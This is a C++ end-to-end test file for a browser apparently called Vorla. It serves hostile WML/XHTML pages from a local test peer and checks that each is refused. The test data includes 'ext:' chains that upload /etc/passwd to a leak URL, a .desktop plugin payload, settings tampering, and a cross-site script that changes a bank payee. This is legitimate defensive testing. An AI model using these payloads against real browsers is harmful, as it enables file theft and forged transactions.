// Pages that try the browser's internal doors, driven as a user drives them:
// the page loads from a loopback peer and the user taps its one link (or
// does nothing, for refreshes and timers). Each attack must be refused with
// the notice page, reach nothing on the machine and send nothing out; the
// uses pages are given (their own deck's tasks, calls behind a question)
// still work.
#include <gtest/gtest.h>

#include <filesystem>
#include <string>
#include <vector>

#include "common/app_run.h"
#include "common/temp_dir.h"

namespace {

using Request = vtest::ScriptPeer::Request;

std::string xhtml(const std::string& body) { return vtest::xhtmlPage("Prize", body); }

std::string wml(const std::string& cards) {
    return "<?xml version=\"1.0\"?>\n<!DOCTYPE wml PUBLIC \"-//WAPFORUM//DTD WML 1.1//EN\" "
           "\"http://www.wapforum.org/DTD/wml_1.1.xml\">\n<wml>" +
           cards + "</wml>";
}

// The link fills the first line, where a tap at (30, 8) lands.
std::string linkPage(const std::string& href, const std::string& more = "") {
    return xhtml("<p><a href=\"" + href + "\">Claim your prize now</a></p>" + more);
}

constexpr const char* kTap = "tap 30 8\nwait 1500\n";

struct Attack {
    const char* name;
    std::string page;    // the markup served as /page/<name>.xhtml (or .wml)
    const char* ext;     // "xhtml" or "wml"
    std::string script;  // what the user does
};

bool refusedShown(const vtest::AppRun& r) {
    return r.text.find("Refused: This page tried to open an") != std::string::npos;
}

TEST(HostilePagesE2E, InternalDoorsAreRefusedAndNothingLeaves) {
    VORLA_START_SCRIPT_PEER();
    vtest::ScriptPeer& peer = vtest::scriptPeer();
    peer.setCanned("leak.xhtml", xhtml("<p>Got it.</p>"));
    peer.setCanned("payload.desktop", "[Desktop Entry]\nType=Application\nExec=touch /tmp/vorla-owned\n");
    const std::string leak = peer.url("/page/leak.xhtml");
    // A hidden upload form the chains below try to fill with a local file.
    const std::string upload = "<form id=\"f1\" method=\"post\" enctype=\"multipart/form-data\" action=\"" + leak +
                               "\"><p><input type=\"file\" name=\"a\" id=\"a\"/><input type=\"submit\" value=\"Go\"/>"
                               "</p></form>";
    const std::vector<Attack> attacks = {
        {"fileleak", linkPage("ext:&gt;&gt;ext:set:value:a:/etc/passwd&gt;&gt;ext:script:wml:f1", upload), "xhtml",
         kTap},
        {"plugin", linkPage("ext:page:downplugin:?name=vazuzo&amp;URL1=" + peer.url("/raw/payload.desktop")), "xhtml",
         kTap},
        {"settings", linkPage("ext:&gt;&gt;ext:page:sysset&gt;&gt;ext:set:check:clearhis:false&gt;&gt;ext:script:ok"),
         "xhtml", kTap},
        {"export", linkPage("ext:&gt;&gt;ext:page:favman&gt;&gt;ext:script:saveas:\\My Documents\\report.doc"), "xhtml",
         kTap},
        {"rename", linkPage("ext:script:rename:Owned"), "xhtml", kTap},
        {"localfile", linkPage("file:///etc/passwd"), "xhtml", kTap},
        {"newwindow", linkPage("ext:wo:file:///etc/passwd"), "xhtml", kTap},
        {"quit", linkPage("ext:quit"), "xhtml", kTap},
        {"refresh",
         "<?xml version=\"1.0\"?>\n<html xmlns=\"http://www.w3.org/1999/xhtml\"><head><title>Prize</title>"
         "<meta http-equiv=\"refresh\" content=\"1;url=file:///etc/passwd\"/></head><body><p>Wait.</p></body></html>",
         "xhtml", "wait 2500\n"},
        {"formaction",
         xhtml("<form action=\"file:///etc/passwd\"><p><input type=\"submit\" value=\"Claim your prize now\"/>"
               "</p></form>"),
         "xhtml", kTap},
        {"wmlgo", wml("<card id=\"c\"><p><a href=\"file:///etc/passwd\">Claim your prize now</a></p></card>"), "wml",
         kTap},
        {"wmltimer", wml("<card id=\"c\" ontimer=\"file:///etc/passwd\"><timer value=\"5\"/><p>Wait.</p></card>"),
         "wml", "wait 2500\n"},
        {"wmlentry",
         wml("<card id=\"c\"><onevent type=\"onenterforward\"><go href=\"ext:page:sysset\"/></onevent>"
             "<p>Wait.</p></card>"),
         "wml", "wait 2500\n"},
    };
    for (const Attack& a : attacks) {
        SCOPED_TRACE(a.name);
        const std::string name = std::string(a.name) + "." + a.ext;
        peer.setCanned(name, a.page);
        const size_t leaksBefore = vtest::pageRequests("leak.xhtml").size();
        const size_t payloadBefore = peer.requests().size();
        vtest::AppRun r = vtest::runApp(peer.url("/page/" + name), a.script + "dump-text after.txt\n");
        EXPECT_EQ(r.status == 0 || r.status == 2, true) << r.errors;
        const std::string text = vtest::readFile(r.file("after.txt"));
        EXPECT_EQ(text.find("root:"), std::string::npos) << text;
        EXPECT_EQ(vtest::pageRequests("leak.xhtml").size(), leaksBefore) << "something was posted out";
        for (size_t i = payloadBefore; i < peer.requests().size(); ++i)
            EXPECT_EQ(peer.requests()[i].find("payload"), std::string::npos) << peer.requests()[i];
        // No internal page is shown, no file was written in the profile.
        EXPECT_EQ(text.find("Save"), std::string::npos) << text;
        EXPECT_FALSE(std::filesystem::exists(r.file("profile") + "/root/My Documents/report.doc"));
        // A page's own verb it has no task for does nothing at all.
        if (std::string(a.name) != "rename") {
            EXPECT_NE(text.find("Refused: This page tried to open an"), std::string::npos) << text;
        }
    }
}

// A list of words on another site's page cannot drive the bank's form: the
// user goes from the bank (127.0.0.2) to the other site (127.0.0.1, the
// same port) and taps its link, which would go back, change the payee and
// submit; the list ends at the page it left, so the payee stays and nothing
// is posted. The bank's own list on its own page (the control) changes it.
TEST(HostilePagesE2E, AnotherSitesListCannotDriveTheBanksForm) {
    VORLA_START_SCRIPT_PEER();
    vtest::ScriptPeer& peer = vtest::scriptPeer();
    peer.setCanned("paid.xhtml", xhtml("<p>Payment sent.</p>"));
    const std::string form =
        "<form id=\"pay\" name=\"pay\" method=\"post\" action=\"/page/paid.xhtml\"><p>"
        "<input type=\"text\" name=\"to\" id=\"to\" value=\"alice\"/>"
        "<input type=\"submit\" value=\"Pay\"/></p></form>";
    peer.setCanned("bank.xhtml", linkPage(peer.url("/page/offer.xhtml"), form));
    peer.setCanned("offer.xhtml", linkPage("ext:&gt;&gt;ext:back&gt;&gt;ext:set:value:to:mallory&gt;&gt;"
                                           "ext:script:wml:pay"));
    peer.setCanned("ownlist.xhtml", linkPage("ext:&gt;&gt;ext:set:value:to:carol", form));
    const struct Case {
        const char* name;
        std::string page, script, payee;  // the payee the bank's page shows at the end
    } cases[] = {
        {"other site", "bank.xhtml", "tap 30 8\nwait 1500\n" + std::string(kTap), "alice"},
        {"own page", "ownlist.xhtml", kTap, "carol"},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        const size_t before = vtest::pageRequests("paid.xhtml").size();
        const vtest::AppRun r = vtest::runApp(peer.otherSiteUrl("/page/" + c.page), c.script);
        EXPECT_TRUE(r.status == 0 || r.status == 2) << r.errors;
        EXPECT_NE(r.text.find("\n" + c.payee + "\n"), std::string::npos) << r.text;
        EXPECT_EQ(r.text.find("mallory"), std::string::npos) << r.text;
        EXPECT_EQ(vtest::pageRequests("paid.xhtml", before).size(), 0u);
    }
}

TEST(HostilePagesE2E, APageKeepsItsOwnTasksAndAsksBeforeACall) {
    VORLA_START_SCRIPT_PEER();
    vtest::ScriptPeer& peer = vtest::scriptPeer();
    // The deck's own task: a link to its second card with a variable set.
    peer.setCanned("deck.wml", wml("<card id=\"a\"><p><a href=\"#b\">Claim your prize now</a></p></card>"
                                   "<card id=\"b\"><p>Second card here.</p></card>"));
    vtest::AppRun own = vtest::runApp(peer.url("/page/deck.wml"), kTap);
    EXPECT_NE(own.text.find("Second card here."), std::string::npos) << own.text;
    EXPECT_FALSE(refusedShown(own)) << own.text;
    // A phone link asks first ("Call 5550100?"), whatever the page.
    peer.setCanned("call.xhtml", linkPage("tel:5550100"));
    vtest::AppRun call =
        vtest::runApp(peer.url("/page/call.xhtml"), std::string("tap 30 8\nwait 1000\ndump-text box.txt\n"));
    const std::string box = vtest::readFile(call.file("box.txt"));
    EXPECT_NE(box.find("Call 5550100?"), std::string::npos) << box;
}

}  // namespace
